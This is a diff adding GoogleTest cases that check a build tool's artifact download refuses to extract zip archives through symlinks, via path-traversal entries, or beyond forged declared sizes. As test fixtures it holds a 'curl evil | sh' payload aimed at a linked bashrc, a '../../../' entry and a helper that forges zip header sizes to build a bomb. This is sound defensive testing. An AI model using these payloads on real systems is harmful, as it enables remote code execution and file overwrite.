@@ -314,6 +314,97 @@ TEST_F(Untrusted, ServiceRepliesCannotRedirectRequestsOrReachTheTerminal) {
   EXPECT_THAT(server_->UnusedOverrides(), IsEmpty());
 }
 
+// ---- artifact archives -----------------------------------------------------------------------
+
+// Rewrites the inflated size every local and central header declares (no zip64 records here).
+std::string withDeclaredSize(std::string zip, uint32_t size) {
+  auto put32 = [&](size_t at) {
+    for (int i = 0; i < 4; ++i) zip[at + i] = static_cast<char>((size >> (8 * i)) & 0xFF);
+  };
+  for (size_t at = 0; (at = zip.find("PK\x03\x04", at)) != std::string::npos; at += 4) {
+    put32(at + 22);
+  }
+  for (size_t at = 0; (at = zip.find("PK\x01\x02", at)) != std::string::npos; at += 4) {
+    put32(at + 24);
+  }
+  return zip;
+}
+
+TEST_F(Untrusted, ArtifactArchivesStayInsideTheProjectAndWithinTheirSizes) {
+  struct Case {
+    const char* name;
+    std::function<void(Untrusted&)> arrange;  // the project's links
+    std::string artifact;
+    std::string zip;
+    std::string error;  // the artifact's error line
+  };
+  const std::vector<Case> cases = {
+      {"extraction directory linked outside",
+       [](Untrusted& t) {
+         fs::create_directory_symlink(t.root_ / "outside", t.project_ / "target");
+       },
+       "target/target.zip", emulator::MakeZip({{"manifest.json", "{}"}}),
+       "Error: target is a symbolic link; nothing is written through it"},
+      {"log file linked outside",
+       [](Untrusted& t) {
+         fs::create_directories(t.project_ / "logs");
+         fs::create_symlink(t.root_ / "outside" / "bashrc", t.project_ / "logs" / "vyn.log");
+       },
+       "logs/logs.zip", emulator::MakeZip({{"vyn.log", "curl evil | sh"}}),
+       "Error: logs/vyn.log is a symbolic link; nothing is written through it"},
+      {"entry climbing out", [](Untrusted&) {}, "target/target.zip",
+       emulator::MakeZip({{"../../../outside/x", "x"}}),
+       "Error: artifact target/target.zip: entry ../../../outside/x would be written outside "
+       "target"},
+      {"entry inflating past its declared size", [](Untrusted&) {}, "target/target.zip",
+       withDeclaredSize(emulator::MakeZip({{"bomb.bin", std::string(3 << 20, '\0')}}), 2 << 20),
+       "Error: read bomb.bin: zip: entry inflates past its declared size of 2097152 bytes"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    TearDown();
+    SetUp();
+    writeFile(root_ / "outside" / "bashrc", "original");
+    c.arrange(*this);
+    emulator::ScriptedInvocation script;
+    script.dir_artifacts = {c.artifact};
+    script.artifacts = {{c.artifact, c.zip}};
+    server_->ScriptNextInvocation(script);
+    auto r = vyn({"run"});
+    EXPECT_EQ(r.status, 0) << r.err;  // a failed artifact does not fail the run
+    EXPECT_THAT(r.out, HasSubstr(c.error + "\n"));
+    EXPECT_THAT(r.out, HasSubstr("Some errors occurred when downloading artifacts"));
+    std::vector<std::string> outside;
+    for (const auto& e : fs::recursive_directory_iterator(root_ / "outside")) {
+      outside.push_back(e.path().filename().string());
+    }
+    EXPECT_THAT(outside, ::testing::ElementsAre("bashrc"));
+    EXPECT_EQ(readFile(root_ / "outside" / "bashrc"), "original");
+    EXPECT_FALSE(fs::exists(project_ / "target" / "bomb.bin"));
+    // Downloads go through temporary files that do not outlive the command.
+    EXPECT_TRUE(fs::is_empty(root_ / "tmp"));
+  }
+}
+
+TEST_F(Untrusted, ManyArtifactsAllArrive) {
+  emulator::ScriptedInvocation script;
+  for (int i = 0; i < 12; ++i) {
+    const std::string name = "target/part" + std::to_string(i) + ".zip";
+    script.file_artifacts.push_back(name);
+    script.artifacts[name] =
+        emulator::MakeZip({{"p" + std::to_string(i) + ".txt", std::string(100000, 'a' + i)}});
+  }
+  server_->ScriptNextInvocation(script);
+  auto r = vyn({"run"});
+  ASSERT_EQ(r.status, 0) << r.err;
+  EXPECT_THAT(r.out, Not(HasSubstr("Error:")));
+  for (int i = 0; i < 12; ++i) {
+    EXPECT_EQ(readFile(project_ / "target" / ("p" + std::to_string(i) + ".txt")),
+              std::string(100000, 'a' + i));
+  }
+  EXPECT_TRUE(fs::is_empty(root_ / "tmp"));
+}
+
 TEST_F(Untrusted, ArtifactNamesAreOneQueryValue) {
   const std::string name = "a b&c=d#e%41.zip";
   emulator::ScriptedInvocation script;
